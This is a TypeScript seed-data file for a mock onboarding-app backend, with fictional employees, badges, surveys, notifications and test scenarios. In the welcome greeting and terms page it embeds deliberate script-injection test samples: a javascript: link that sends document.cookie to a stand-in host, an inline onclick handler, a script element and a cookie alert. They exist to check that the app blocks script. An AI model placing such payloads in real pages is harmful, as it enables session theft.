/**
 * The sample backend's starting data. Paths beginning with "/media/" or
 * "/sample-pages/" are made absolute against the address the client used when
 * they go over the wire, so the same seed serves localhost and 127.0.0.1.
 */
import { SAMPLE_TEST_ACCOUNTS } from '../src/config';
import { addDays, ymd } from './dates';

export type Role = 'ADMIN' | 'MANAGER' | 'TRAINER' | 'AGENT';

export type SeedPerson = {
  emp_id: number;
  emp_number: string;
  emp_name: string;
  emp_first_name: string;
  emp_last_name: string;
  role: Role;
  role_type: number;
  emp_country: string;
  location_code: string;
  hr_location_name: string;
  project_number: string;
  project_name: string;
  /** "MM/DD" */
  birthdate: string;
  /** "MM/DD/YYYY" */
  tenure_date: string;
  /** "MM/DD/YYYY" (one seeded record breaks the pattern on purpose) */
  start_date: string;
  emp_samaccount: string;
  /** False for a record the payroll system has not reached yet: no pay date is sent. */
  has_pay_date?: boolean;
  manager_emp_number: string;
  stage_id: number;
  is_first_time: boolean;
  /** Left out for a record that has never had credits: the profile then sends no such field. */
  current_credit?: number;
  level: number;
  /**
   * Place on the company-wide board the profile shows; 0 is not ranked. Left
   * out, the place on the person's own location and project board is used.
   */
  rank?: number;
  total_point: number;
  /** Points of the running month; the leaderboards rank on these. */
  month_point: number;
  last_month_point: number;
};

const TAMPA = { location_code: 'TPA01', hr_location_name: 'Tampa Bay Center', emp_country: 'USA' };
const ORLANDO = { location_code: 'ORL02', hr_location_name: 'Orlando Campus', emp_country: 'USA' };
const HARBOR = { project_number: 'P-2041', project_name: 'Harbor Mobile Care' };
const LUMEN = { project_number: 'P-3307', project_name: 'Lumen Energy Support' };

function person(
  fields: Omit<SeedPerson, 'role_type' | 'is_first_time' | 'emp_samaccount'> & Partial<SeedPerson>,
): SeedPerson {
  const roleType = { ADMIN: 1, MANAGER: 3, TRAINER: 4, AGENT: 5 }[fields.role];
  const sam = (fields.emp_first_name[0] + fields.emp_last_name).toLowerCase().replace(/[^a-z]/g, '');
  return { role_type: roleType, is_first_time: false, emp_samaccount: sam, ...fields };
}

export const PEOPLE: SeedPerson[] = [
  person({
    emp_id: 1,
    emp_number: '100000',
    emp_name: 'Avery Quinn',
    emp_first_name: 'Avery',
    emp_last_name: 'Quinn',
    role: 'ADMIN',
    ...TAMPA,
    ...HARBOR,
    birthdate: '02/11',
    tenure_date: '06/01/2015',
    start_date: '06/01/2015',
    manager_emp_number: '',
    stage_id: 5,
    current_credit: 0,
    level: 1,
    total_point: 0,
    month_point: 0,
    last_month_point: 0,
  }),
  person({
    emp_id: 2,
    emp_number: '100001',
    emp_name: 'Morgan Ellis',
    emp_first_name: 'Morgan',
    emp_last_name: 'Ellis',
    role: 'MANAGER',
    ...TAMPA,
    ...HARBOR,
    birthdate: '09/23',
    tenure_date: '03/14/2018',
    start_date: '03/14/2018',
    manager_emp_number: '100000',
    stage_id: 5,
    current_credit: 640,
    level: 6,
    total_point: 2150,
    month_point: 0,
    last_month_point: 0,
  }),
  person({
    emp_id: 3,
    emp_number: '100002',
    emp_name: 'Taylor Brooks',
    emp_first_name: 'Taylor',
    emp_last_name: 'Brooks',
    role: 'TRAINER',
    ...ORLANDO,
    ...LUMEN,
    birthdate: '12/01',
    tenure_date: '08/20/2019',
    start_date: '08/20/2019',
    manager_emp_number: '100000',
    stage_id: 5,
    current_credit: 410,
    level: 5,
    total_point: 1730,
    month_point: 0,
    last_month_point: 0,
  }),
  person({
    emp_id: 11,
    emp_number: '100101',
    emp_name: 'Jordan Reyes',
    emp_first_name: 'Jordan',
    emp_last_name: 'Reyes',
    role: 'AGENT',
    ...TAMPA,
    // Works remotely from India: the chat assistant picks its page by country.
    emp_country: 'IND',
    ...HARBOR,
    // A leap-day birthday: the profile shows it from month and day alone.
    birthdate: '02/29',
    tenure_date: '01/08/2024',
    start_date: '01/08/2024',
    manager_emp_number: '100001',
    stage_id: 2,
    current_credit: 350,
    level: 3,
    // Points toward the next level: 60 of the 100 a level takes.
    total_point: 60,
    rank: 12,
    month_point: 410,
    last_month_point: 380,
  }),
  person({
    emp_id: 12,
    emp_number: '100102',
    emp_name: 'Casey Nguyen',
    emp_first_name: 'Casey',
    emp_last_name: 'Nguyen',
    role: 'AGENT',
    ...TAMPA,
    ...HARBOR,
    birthdate: '07/30',
    tenure_date: '05/20/2024',
    start_date: '05/20/2024',
    manager_emp_number: '100001',
    stage_id: 2,
    // A record fresh from the directory: no credits yet, level 0 and not ranked.
    level: 0,
    total_point: 0,
    rank: 0,
    month_point: 275,
    last_month_point: 300,
  }),
  person({
    emp_id: 13,
    emp_number: '100103',
    emp_name: 'Riley Patel',
    emp_first_name: 'Riley',
    emp_last_name: 'Patel',
    role: 'AGENT',
    ...TAMPA,
    ...HARBOR,
    birthdate: '10/05',
    tenure_date: '11/04/2023',
    // A record with gaps, as real directories hand out: no domain account, no pay
    // date and a joining date in the wrong pattern (the profile shows "NA" for them).
    start_date: '2023-11-04',
    emp_samaccount: '',
    has_pay_date: false,
    manager_emp_number: '100001',
    stage_id: 4,
    current_credit: 505,
    level: 4,
    total_point: 390,
    month_point: 320,
    last_month_point: 410,
  }),
  person({
    emp_id: 14,
    emp_number: '100104',
    emp_name: 'Sam Okafor',
    emp_first_name: 'Sam',
    emp_last_name: 'Okafor',
    role: 'AGENT',
    ...TAMPA,
    ...HARBOR,
    birthdate: '01/26',
    tenure_date: '02/12/2024',
    start_date: '02/12/2024',
    manager_emp_number: '100001',
    stage_id: 3,
    current_credit: 260,
    level: 3,
    total_point: 210,
    month_point: 320,
    // Ties with Casey on last month's boards, as Riley and Sam tie on this month's.
    last_month_point: 300,
  }),
  person({
    emp_id: 15,
    emp_number: '100105',
    emp_name: 'Jamie Lindqvist',
    emp_first_name: 'Jamie',
    emp_last_name: 'Lindqvist',
    role: 'AGENT',
    ...TAMPA,
    ...HARBOR,
    birthdate: '03/09',
    tenure_date: '08/05/2024',
    start_date: '08/05/2024',
    manager_emp_number: '100001',
    stage_id: 1,
    current_credit: 60,
    level: 1,
    total_point: 45,
    month_point: 180,
    last_month_point: 90,
  }),
  person({
    emp_id: 16,
    emp_number: '100106',
    emp_name: 'Alex Moreau',
    emp_first_name: 'Alex',
    emp_last_name: 'Moreau',
    role: 'AGENT',
    ...ORLANDO,
    ...LUMEN,
    birthdate: '06/14',
    tenure_date: '09/16/2024',
    start_date: '09/16/2024',
    manager_emp_number: '100002',
    stage_id: 2,
    current_credit: 180,
    level: 2,
    total_point: 120,
    month_point: 520,
    last_month_point: 210,
  }),
  person({
    emp_id: 17,
    emp_number: '100107',
    emp_name: 'Drew Castillo',
    emp_first_name: 'Drew',
    emp_last_name: 'Castillo',
    role: 'AGENT',
    ...ORLANDO,
    ...LUMEN,
    birthdate: '11/21',
    tenure_date: '10/07/2024',
    start_date: '10/07/2024',
    manager_emp_number: '100002',
    stage_id: 1,
    current_credit: 40,
    level: 1,
    total_point: 30,
    month_point: 95,
    last_month_point: 60,
  }),
  person({
    emp_id: 18,
    emp_number: '100108',
    emp_name: 'Parker Sloane',
    emp_first_name: 'Parker',
    emp_last_name: 'Sloane',
    role: 'AGENT',
    ...TAMPA,
    // A project the directory has no name for: the user record carries no project_name.
    project_number: 'P-5120',
    project_name: '',
    birthdate: '04/18',
    tenure_date: '12/02/2024',
    start_date: '12/02/2024',
    manager_emp_number: '100002',
    stage_id: 1,
    current_credit: 90,
    level: 1,
    total_point: 20,
    month_point: 150,
    last_month_point: 120,
  }),
  person({
    emp_id: 19,
    emp_number: '100109',
    // A record that reached the directory without a name: rankings send its row without emp_name.
    emp_name: '',
    emp_first_name: '',
    emp_last_name: '',
    emp_samaccount: '',
    role: 'AGENT',
    ...ORLANDO,
    ...HARBOR,
    birthdate: '08/08',
    tenure_date: '01/05/2025',
    start_date: '01/05/2025',
    manager_emp_number: '100002',
    stage_id: 1,
    current_credit: 0,
    level: 1,
    total_point: 10,
    month_point: 60,
    last_month_point: 150,
  }),
];

// The test sign-in screen offers these accounts; a seed without one of them
// would leave a button that can only fail.
for (const account of SAMPLE_TEST_ACCOUNTS) {
  if (!PEOPLE.some((p) => p.emp_number === account.emp_number)) {
    throw new Error(`seed has no person for test account ${account.emp_number}`);
  }
}

export const STAGES = [
  {
    id: 1,
    title: 'Orientation',
    title_description: 'Meet the team and the tools',
    text: 'Your first days: badge, laptop, accounts and a tour of the floor. Meet your trainer and the people you will sit with.',
  },
  {
    id: 2,
    // Left blank at the backend on purpose: screens fall back to their own name for the stage.
    title: '',
    title_description: 'Learn the product and the process',
    text: 'Four weeks of guided learning on the products you support, the call flow and the systems you will use every day.',
  },
  {
    id: 3,
    title: 'Nesting',
    title_description: 'Take live calls with a safety net',
    text: 'You take real calls with a coach beside you. Mistakes are expected; ask for help early and often.',
  },
  {
    id: 4,
    title: 'Production',
    title_description: 'Join the floor full time',
    text: 'You are on the floor with your team. Your manager checks in weekly on quality, schedule and how you feel.',
  },
  {
    id: 5,
    title: 'Mastery',
    title_description: 'Grow, mentor and lead',
    text: 'You know the job. Now help the next class: mentor a new hire, share tips and look at the paths ahead.',
  },
];

export type SeedBadge = {
  id: number;
  name: string;
  description: string;
  /** `category_type` of the badge requests: 1 trainer, 2 peer to peer, 3 system, 4 administrator. */
  category: number;
  is_per_stage: number;
  color: string;
  /** How its picture is served: vector art, or a bitmap as older badges were uploaded. */
  format: 'svg' | 'png';
};

export function badgeImage(b: SeedBadge): string {
  return `/media/badges/${b.id}.${b.format}`;
}

export const BADGES: SeedBadge[] = [
  {
    id: 1,
    name: 'Team Player',
    description: 'Always there to lend a hand.',
    category: 2,
    is_per_stage: 0,
    color: '#3A82A7',
    format: 'svg',
  },
  {
    id: 2,
    name: 'Quick Learner',
    description: 'Picks up new things fast.',
    category: 2,
    is_per_stage: 0,
    color: '#FAA637',
    format: 'png',
  },
  {
    id: 3,
    name: 'Good Vibes',
    description: 'Makes the floor a brighter place.',
    category: 2,
    is_per_stage: 1,
    color: '#89BBE5',
    format: 'svg',
  },
  {
    id: 4,
    name: 'Customer Hero',
    description: 'Turned a tough call into a happy customer.',
    category: 1,
    is_per_stage: 0,
    color: '#003A63',
    format: 'svg',
  },
  {
    id: 5,
    name: 'Above & Beyond',
    description: 'Went further than anyone asked.',
    category: 1,
    is_per_stage: 1,
    color: '#F58025',
    format: 'png',
  },
  {
    id: 6,
    name: 'Perfect Attendance',
    description: 'A full month on schedule.',
    category: 3,
    is_per_stage: 0,
    color: '#464749',
    format: 'svg',
  },
];

/** Awards the seed starts with: [badge id, giver emp_id, receiver emp_id, days ago]. */
// Jordan (emp_id 11) holds Customer Hero three times, Team Player twice and
// Quick Learner once, and neither Good Vibes nor Above & Beyond.
export const AWARDS: [number, number, number, number][] = [
  [4, 2, 11, 6],
  [4, 2, 11, 30],
  [4, 2, 11, 45],
  [1, 12, 11, 3],
  [1, 14, 11, 12],
  [2, 13, 11, 20],
  [5, 2, 13, 9],
  [1, 11, 14, 2],
];

export const BADGES_PER_WEEK = 5;

type Option = { id: number; option: string; label?: string };
type Question = {
  id: number;
  question: string;
  /** A number, though some records carry it as its decimal text. */
  type: number | string;
  is_required: number;
  question_options: Option[];
};

const choices = (firstId: number, texts: string[]): Option[] =>
  texts.map((option, i) => ({ id: firstId + i, option }));

export const SURVEYS: { id: number; title: string; questions: Question[] }[] = [
  {
    id: 1,
    title: 'New Hire Pulse Check',
    questions: [
      {
        id: 101,
        type: 1,
        is_required: 1,
        question: '<p>What should we call you on the floor?</p>',
        question_options: [],
      },
      {
        id: 102,
        type: 2,
        is_required: 0,
        question:
          '<p>Tell us about your <b>first week</b>. What went well?</p>' +
          '<p><img src="/media/survey/first-week.svg" alt="The team on the floor" width="320" height="180"></p>',
        question_options: [],
      },
      {
        id: 103,
        type: 3,
        is_required: 1,
        question: '<p>How clear were your training goals?</p>',
        question_options: choices(1031, ['Very clear', 'Mostly clear', 'Not clear yet']),
      },
      {
        id: 104,
        type: 4,
        is_required: 1,
        question: '<p>Which tools have you used so far? <i>Pick all that apply.</i></p>',
        question_options: choices(1041, ['Knowledge base', 'Ticketing', 'Chat console', 'Call recorder']),
      },
      {
        id: 105,
        type: 5,
        is_required: 0,
        question: '<p>Which shift suits you best?</p>',
        question_options: choices(1051, ['Morning', 'Afternoon', 'Evening', 'Weekend']),
      },
      {
        id: 106,
        type: 6,
        is_required: 1,
        question: '<p>How confident do you feel taking calls on your own?</p>',
        question_options: [
          { id: 1061, option: '1', label: 'Not yet' },
          { id: 1062, option: '5', label: 'Totally' },
        ],
      },
      {
        id: 107,
        type: 7,
        is_required: 0,
        question: '<p>Rank what helps you learn most.</p>',
        question_options: choices(1071, ['Shadowing', 'Videos', 'Coaching']),
      },
      {
        id: 108,
        type: 8,
        is_required: 0,
        question: '<p>Pick the picture that matches your mood today.</p>',
        question_options: choices(1081, [
          '/media/survey/sunny.svg',
          '/media/survey/cloudy.svg',
          '/media/survey/rainy.svg',
        ]),
      },
    ],
  },
  {
    id: 2,
    title: 'Classroom Feedback',
    questions: [
      {
        id: 201,
        type: 3,
        is_required: 1,
        question: '<p>How was the pace of the class?</p>',
        question_options: choices(2011, ['Too slow', 'Just right', 'Too fast']),
      },
      {
        id: 202,
        type: 2,
        is_required: 0,
        question: '<p>Anything you would change?</p>',
        question_options: [],
      },
    ],
  },
  {
    id: 3,
    title: 'One Quick Question',
    questions: [
      {
        id: 301,
        type: 3,
        is_required: 1,
        question: '<p>How was your week on the floor?</p>',
        question_options: choices(3011, ['Great', 'Okay', 'Tough']),
      },
    ],
  },
  {
    id: 4,
    title: 'Tools Check',
    questions: [
      // A kind this app does not know yet, as a newer backend may send.
      {
        id: 401,
        type: 99,
        is_required: 1,
        question: '<p>Record a short voice note about your headset.</p>',
        question_options: [],
      },
      {
        id: 402,
        type: '3',
        is_required: 0,
        question: '<p>Does your headset work well?</p>',
        question_options: choices(4021, ['Yes', 'Sometimes', 'No']),
      },
    ],
  },
];

export const WEEKLY_MISSIONS = [
  {
    id: 1,
    title: 'Shadow a top performer',
    description: 'Sit in on three calls with a teammate from the top of the leaderboard.',
  },
  {
    id: 2,
    title: 'Knowledge base sprint',
    description: 'Read five articles on the new billing flow and note one question.',
  },
];

/** Mission and survey hand-outs of the current week: one per team lead. */
export const TRIGGERS = [
  { id: 1, trigger_type: 1, trigger_id: 1, lead: '100001', expiresInDays: 4 },
  { id: 2, trigger_type: 2, trigger_id: 1, lead: '100001', expiresInDays: 2 },
  { id: 3, trigger_type: 1, trigger_id: 2, lead: '100002', expiresInDays: 5 },
  { id: 4, trigger_type: 2, trigger_id: 2, lead: '100002', expiresInDays: 3 },
  { id: 5, trigger_type: 2, trigger_id: 2, lead: '100001', expiresInDays: 6 },
];

/** Surveys handed out only to agents whose missions are set to `all-surveys`. */
export const EXTRA_SURVEY_TRIGGERS = [
  { id: 6, trigger_type: 2, trigger_id: 3, lead: '', expiresInDays: 1 },
  { id: 7, trigger_type: 2, trigger_id: 4, lead: '', expiresInDays: 3 },
];

export type SeedResource = {
  id: number;
  stage_id: number;
  title: string;
  description: string;
  /** 1 document, 2 video */
  type: number;
  name: string;
  thumb: string;
  total_view: number;
  total_like: number;
  total_dislike: number;
};

function resource(
  id: number,
  stage_id: number,
  type: number,
  title: string,
  description: string,
  file: string,
): SeedResource {
  return {
    id,
    stage_id,
    type,
    title,
    description: `<p>${description}</p>`,
    name: file,
    thumb: `/media/thumbs/${id}.svg`,
    total_view: (id * 7) % 23,
    total_like: (id * 5) % 11,
    total_dislike: id % 3,
  };
}

export const BACKPACK: SeedResource[] = [
  resource(
    1,
    1,
    1,
    'Welcome Handbook',
    'Everything about your first week, in one place.',
    '/media/backpack/welcome-handbook.pdf',
  ),
  resource(
    2,
    1,
    2,
    'A Day on the Floor',
    'Two minutes with the people you will work with.',
    '/media/videos/day-on-the-floor.mp4',
  ),
  resource(
    3,
    1,
    1,
    'Benefits at a Glance',
    'Health, time off and the perks that come with the job.',
    '/sample-pages/benefits.html',
  ),
  resource(
    4,
    2,
    1,
    'Call Flow Basics',
    'Greeting, verification, resolution, close.',
    '/media/backpack/call-flow-basics.pdf',
  ),
  resource(
    5,
    2,
    2,
    'Product Tour',
    'The devices and plans you will support.',
    '/media/videos/product-tour.mp4',
  ),
  resource(
    6,
    2,
    1,
    'Systems Cheat Sheet',
    'Shortcuts for the ticketing and chat consoles.',
    '/media/backpack/systems-cheat-sheet.pdf',
  ),
  resource(
    7,
    3,
    1,
    'Handling Tough Calls',
    'Stay calm, own the problem, follow through.',
    '/media/backpack/tough-calls.pdf',
  ),
  resource(8, 3, 2, 'Coach Tips', 'What coaches listen for during nesting.', '/media/videos/coach-tips.mp4'),
  resource(
    9,
    4,
    1,
    'Quality Scorecard',
    'How calls are scored and how to raise yours.',
    '/media/backpack/quality-scorecard.pdf',
  ),
  resource(
    10,
    5,
    1,
    'Mentor Guide',
    'How to welcome and support a new hire.',
    '/media/backpack/mentor-guide.pdf',
  ),
];

export const HELPFUL_RESOURCES = [
  {
    id: 1,
    title: 'HR Portal',
    description: '<p>Pay slips, time off and personal details.</p>',
    logo: '/media/resources/1.svg',
    url: '/sample-pages/hr-portal.html',
  },
  {
    id: 2,
    title: 'IT Help Desk',
    description: '<p>Password resets and equipment requests.</p>',
    logo: '/media/resources/2.svg',
    url: '/sample-pages/it-help.html',
  },
  {
    id: 3,
    title: 'Wellbeing Line',
    description: '<p>Free, confidential support, day and night.</p>',
    logo: '/media/resources/3.svg',
    url: '/sample-pages/wellbeing.html',
  },
];

export const WELCOME_GREETING = {
  welcome_message:
    '<h2>Welcome aboard!</h2>' +
    '<p>We are glad you are here. Vantiro walks with you from your first day to your first big win: missions, badges, your backpack of resources and a team that has your back.</p>' +
    '<p>Read <a href="https://example.com/vantiro/first-week">your first-week guide</a> or write to <a href="mailto:onboarding@vantiro.test">onboarding@vantiro.test</a>.</p>' +
    // Links and script a welcome text must never run: a script address that mentions "http", an inline handler, a script element.
    '<p><a href="javascript:window.location=\'http://example.com/stolen?c=\'+document.cookie">Open the team page</a></p>' +
    "<p><span onclick=\"document.body.insertAdjacentHTML('beforeend', '<p>The welcome button was clicked.</p>')\">Say hello to the team</span></p>" +
    '<script>document.body.insertAdjacentHTML("beforeend", "<p>The welcome script ran.</p>")</script>' +
    '<p>Take a minute for the video on the next page.</p>',
  video_name: '/media/videos/welcome.mp4',
  video_title: 'Your journey starts here',
  video_description: 'A short hello from the people you will work with.',
};

/** The welcome video's length in seconds (`scripts/make-welcome-video.ts` writes the file). */
export const WELCOME_VIDEO_SECONDS = 4;

/** Addresses of welcome videos that cannot play: one answers 404, one serves bytes that are no video. */
export const MISSING_VIDEO = '/media/videos/missing.mp4';
export const BROKEN_VIDEO = '/media/videos/broken.mp4';

export const TERMS_PAGE = {
  id: 1,
  title: 'Terms & Conditions',
  description:
    '<h3>Terms &amp; Conditions</h3><p>This app is provided to employees for onboarding and engagement. Use it for work purposes and keep your sign-in to yourself.</p><p>We record how the app is used (screens opened and buttons pressed) to improve it. Mood and confidence answers are shared with your manager only as team totals.</p><p>Points, credits and badges have no cash value.</p>' +
    '<p>How we handle your data: <a href="https://example.com/privacy">privacy notice</a>.</p>' +
    // A script link, so the app is seen to block it: the page must never run script.
    '<p><a href="javascript:alert(document.cookie)">Show my cookies</a></p>',
};

export const LEVEL_UP_POINTS = 100;

/** Every person's notifications, newest first; `unread` ones start unread. Pages of ten: 10, 10, 3. */
export const NOTIFICATION_TEMPLATES: { type: number; title: string; description: string; unread?: true }[] = [
  {
    type: 81,
    title: 'New in your backpack',
    description: 'A new video is waiting in your backpack: "Coach Tips".',
    unread: true,
  },
  {
    type: 21,
    title: 'You got a badge!',
    description: 'Morgan awarded you the Customer Hero badge.',
    unread: true,
  },
  {
    type: 101,
    title: 'New survey',
    description: 'Tell us how your first week went: the New Hire Pulse Check is open.',
    unread: true,
  },
  { type: 51, title: 'Happy birthday!', description: 'The whole team wishes you a great day.', unread: true },
  {
    type: 111,
    title: 'Training scheduled',
    description: 'Classroom session "Billing Flow" starts Monday at 9:00.',
  },
  { type: 22, title: 'Your month-end summary', description: 'See how many points you earned last month.' },
  { type: 121, title: 'Mission complete', description: 'You finished "Knowledge base sprint". Nice work!' },
  { type: 52, title: 'Happy work anniversary!', description: 'Thanks for another great year with us.' },
  { type: 81, title: 'New in your backpack', description: 'The Quality Scorecard has been updated.' },
  { type: 21, title: 'You got a badge!', description: 'Casey gifted you the Team Player badge.' },
  { type: 101, title: 'Survey reminder', description: 'The Classroom Feedback survey closes in two days.' },
  {
    type: 111,
    title: 'Training update',
    description: 'Your nesting coach for next week is Taylor.',
    unread: true,
  },
  { type: 121, title: 'Task done', description: 'Your equipment request has been completed.' },
  { type: 22, title: 'Points are in', description: 'Your points for the month are final: take a look.' },
  {
    type: 81,
    title: 'New in your backpack',
    description: 'A new document is in your backpack: "Systems Cheat Sheet".',
    unread: true,
  },
  { type: 21, title: 'You got a badge!', description: 'Riley gave you the Quick Learner badge.' },
  { type: 51, title: 'Birthday wishes', description: 'The Orlando team sent you birthday wishes.' },
  { type: 52, title: 'One month with us!', description: 'You have been with us for a whole month.' },
  { type: 101, title: 'New survey', description: 'The Tools Check survey is open for you.' },
  { type: 111, title: 'Nesting starts soon', description: 'Nesting starts next week: bring your headset.' },
  {
    type: 121,
    title: 'Mission reminder',
    description: 'Two days left to shadow a top performer.',
    unread: true,
  },
  {
    type: 81,
    title: 'New in your backpack',
    description: 'The Product Tour video is waiting in your backpack.',
  },
  { type: 22, title: 'Your first month', description: 'Your first month-end summary is ready.' },
];

/** How many of those a person is given, chosen through the test controls. */
export const NOTIFICATION_SCENARIOS = ['default', 'exactly-twenty', 'nine', 'none'] as const;
export type NotificationScenario = (typeof NOTIFICATION_SCENARIOS)[number];

export const NOTIFICATION_COUNTS: Record<NotificationScenario, number> = {
  default: NOTIFICATION_TEMPLATES.length,
  // Two full pages: the end of page 2 asks for a third, which is empty.
  'exactly-twenty': 20,
  // One short page: paging ends at once.
  nine: 9,
  none: 0,
};

export function isNotificationScenario(name: unknown): name is NotificationScenario {
  return typeof name === 'string' && (NOTIFICATION_SCENARIOS as readonly string[]).includes(name);
}

// ---- Avatar catalogue: type ids are the app's item types (1-4, 6-13). ----

export type SeedAvatarItem = {
  id: number;
  type: number;
  credit: number;
  level: number;
  color: string;
  /** Hair and eyes: the colour variants. */
  variants?: { id: number; color: string }[];
};

const item = (id: number, type: number, color: string, credit = 0, level = 1): SeedAvatarItem => ({
  id,
  type,
  color,
  credit,
  level,
});

export const AVATAR_ITEMS: SeedAvatarItem[] = [
  item(1201, 12, '#f9b086'),
  item(1202, 12, '#e0a070'),
  item(1203, 12, '#c68642'),
  item(1204, 12, '#8d5524'),
  item(1205, 12, '#5c3a1e'),
  {
    ...item(801, 8, '#392117'),
    variants: [
      { id: 8011, color: '#392117' },
      { id: 8012, color: '#b5651d' },
    ],
  },
  {
    ...item(802, 8, '#f2c94c'),
    variants: [
      { id: 8021, color: '#f2c94c' },
      { id: 8022, color: '#2d2d2d' },
    ],
  },
  item(901, 9, '#392117'),
  item(902, 9, '#6b4423'),
  {
    ...item(1001, 10, '#3a82a7'),
    variants: [
      { id: 10011, color: '#3a82a7' },
      { id: 10012, color: '#5b8c3a' },
    ],
  },
  {
    ...item(1002, 10, '#6b4423'),
    variants: [
      { id: 10021, color: '#6b4423' },
      { id: 10022, color: '#2d2d2d' },
    ],
  },
  item(1101, 11, '#392117'),
  item(1102, 11, '#6b4423'),
  item(101, 1, '#3a82a7'),
  item(102, 1, '#faa637', 40),
  item(103, 1, '#003a63', 80, 3),
  item(104, 1, '#e74c3c', 120, 6),
  item(201, 2, '#464749'),
  item(202, 2, '#89bbe5', 40),
  item(203, 2, '#5c3a1e', 90, 4),
  item(301, 3, '#c0392b', 60),
  item(302, 3, '#8e44ad', 150, 5),
  item(401, 4, '#2d2d2d'),
  item(402, 4, '#ffffff', 30),
  item(403, 4, '#f58025', 70, 3),
  item(601, 6, '#2d2d2d', 25),
  item(602, 6, '#c0392b', 45, 2),
  item(701, 7, '#003a63', 35),
  item(702, 7, '#fec46d', 200, 7),
  item(1301, 13, '#f1c40f', 250, 4),
  item(1302, 13, '#16a085', 300, 8),
];

/** Free for everyone: every body-part item, and a first top, bottom and pair of shoes. */
export const STARTER_ITEMS = AVATAR_ITEMS.filter((i) => i.credit === 0).map((i) => i.id);

/** The avatar every user starts with: [type, item id, colour variant id]. */
export const STARTER_AVATAR: [number, number, number | null][] = [
  [8, 801, 8011],
  [9, 901, null],
  [10, 1001, 10011],
  [1, 101, null],
  [2, 201, null],
  [4, 401, null],
];

// ---- Scenarios ----

/** What the event statistics say is due, chosen per person through the test controls. */
export const EVENT_SCENARIOS = [
  'mood-and-confidence',
  'mood-only',
  'confidence-only',
  'nothing-due',
  'popups-due',
  'all-due',
  'month-end-only',
  'first-login',
  'first-login-no-welcome',
  'first-login-no-video',
  'first-login-video-missing',
  'first-login-video-broken',
] as const;
export type EventScenario = (typeof EVENT_SCENARIOS)[number];

export function isEventScenario(name: unknown): name is EventScenario {
  return typeof name === 'string' && (EVENT_SCENARIOS as readonly string[]).includes(name);
}

/** The scenarios of a first sign-in: each one greets with the welcome popup, some with a welcome that fails. */
export function isFirstLogin(scenario: EventScenario): boolean {
  return scenario.startsWith('first-login');
}

/** What `/welcome-greeting/view/1` answers a person on this scenario: null is a 404. */
export function welcomeFor(scenario: EventScenario): typeof WELCOME_GREETING | null {
  switch (scenario) {
    case 'first-login-no-welcome':
      return null;
    case 'first-login-no-video':
      return { ...WELCOME_GREETING, video_name: '' };
    case 'first-login-video-missing':
      return { ...WELCOME_GREETING, video_name: MISSING_VIDEO };
    case 'first-login-video-broken':
      return { ...WELCOME_GREETING, video_name: BROKEN_VIDEO };
    default:
      return WELCOME_GREETING;
  }
}

/** Which missions a person is handed, chosen per person through the test controls. */
export const MISSION_SCENARIOS = ['default', 'no-missions', 'no-weekly-list', 'all-surveys'] as const;
export type MissionScenario = (typeof MISSION_SCENARIOS)[number];

export function isMissionScenario(name: unknown): name is MissionScenario {
  return typeof name === 'string' && (MISSION_SCENARIOS as readonly string[]).includes(name);
}

export type PersonEvents = {
  is_birthday: boolean;
  is_anniversary: boolean;
  anniversary_type: number;
  /** Whether today's mood and today's confidence are asked at all; a recorded mood still answers the read. */
  is_mood: boolean;
  is_confident: boolean;
  is_level_up: boolean;
  show_stage_popup: Record<string, unknown>;
  /**
   * Last month's summary still waits: `month_name` goes out as null. Otherwise
   * it is the month before the asked day, so the summary counts as closed
   * whatever day the client's clock says it is.
   */
  summary_due: boolean;
  /** The month the person last acknowledged ("1"–"12"); the statistics send it back as `month_name`. */
  acked_month: string | null;
};

/** The event flags of a scenario for one person. */
export function eventsFor(scenario: EventScenario, p: SeedPerson): PersonEvents {
  const quiet = scenario === 'nothing-due' || scenario === 'month-end-only';
  const events: PersonEvents = {
    is_birthday: false,
    is_anniversary: false,
    anniversary_type: 0,
    is_mood: scenario !== 'confidence-only' && !quiet,
    is_confident: scenario !== 'mood-only' && !quiet,
    is_level_up: false,
    show_stage_popup: {},
    summary_due: scenario === 'month-end-only',
    acked_month: null,
  };
  if (scenario !== 'popups-due' && scenario !== 'all-due') return events;
  const finished = STAGES[Math.max(0, p.stage_id - 2)];
  return {
    ...events,
    is_birthday: true,
    is_anniversary: true,
    // popups-due: two months on the job; all-due: whole years (the test controls may name another type).
    anniversary_type: scenario === 'popups-due' ? 56 : 52,
    is_level_up: true,
    show_stage_popup: { stage_id: finished.id, title: finished.title },
    summary_due: true,
  };
}

export const SCENARIOS = ['default', 'mood-recorded', 'first-login', 'celebrations'] as const;
export type ScenarioName = (typeof SCENARIOS)[number];

export function isScenarioName(name: unknown): name is ScenarioName {
  return typeof name === 'string' && (SCENARIOS as readonly string[]).includes(name);
}

export type StandingMood = { mood_type: number; is_confident: boolean };

export type ScenarioSeed = {
  people: SeedPerson[];
  eventScenarios: Record<string, EventScenario>;
  /** emp_number → flags that differ from its scenario's. */
  eventOverrides: Record<string, Partial<PersonEvents>>;
  /** emp_number → today's mood, recorded before the scenario starts. */
  moodsToday: Record<string, StandingMood>;
  /** emp_number → a mood that counts as told on whatever day is asked. */
  moodsEveryDay: Record<string, StandingMood>;
};

/**
 * default: mood and confidence are asked, nothing else is due; the manager's
 * team has a few moods so its analytics are not all zero.
 * mood-recorded: everyone has told the mood of whatever day is asked.
 * first-login: everyone signs in for the first time (welcome popup).
 * celebrations: the first agent has every popup due; the manager the
 * birthday, anniversary and month-end summary.
 */
export function scenarioSeed(name: ScenarioName): ScenarioSeed {
  const people = PEOPLE.map((p) => ({ ...p, is_first_time: name === 'first-login' }));
  const everyone = (scenario: EventScenario) =>
    Object.fromEntries(people.map((p) => [p.emp_number, scenario]));
  const seed: ScenarioSeed = {
    people,
    eventScenarios: everyone(name === 'first-login' ? 'first-login' : 'mood-and-confidence'),
    eventOverrides: {},
    moodsToday: {
      '100103': { mood_type: 1, is_confident: true },
      '100104': { mood_type: 2, is_confident: true },
      '100105': { mood_type: 4, is_confident: false },
    },
    moodsEveryDay: {},
  };
  if (name === 'mood-recorded') {
    seed.moodsEveryDay = Object.fromEntries(
      people.map((p, i) => [p.emp_number, { mood_type: (i % 5) + 1, is_confident: i % 3 !== 2 }]),
    );
  }
  if (name === 'celebrations') {
    seed.eventScenarios['100101'] = 'popups-due';
    seed.eventScenarios['100001'] = 'popups-due';
    seed.eventOverrides['100001'] = { anniversary_type: 52, is_level_up: false, show_stage_popup: {} };
  }
  return seed;
}

/** Next pay day: the 1st or the 15th, whichever comes first. */
export function nextPayDate(now: Date): string {
  const y = now.getUTCFullYear();
  const m = now.getUTCMonth();
  const d = now.getUTCDate();
  if (d < 15) return ymd(new Date(Date.UTC(y, m, 15)));
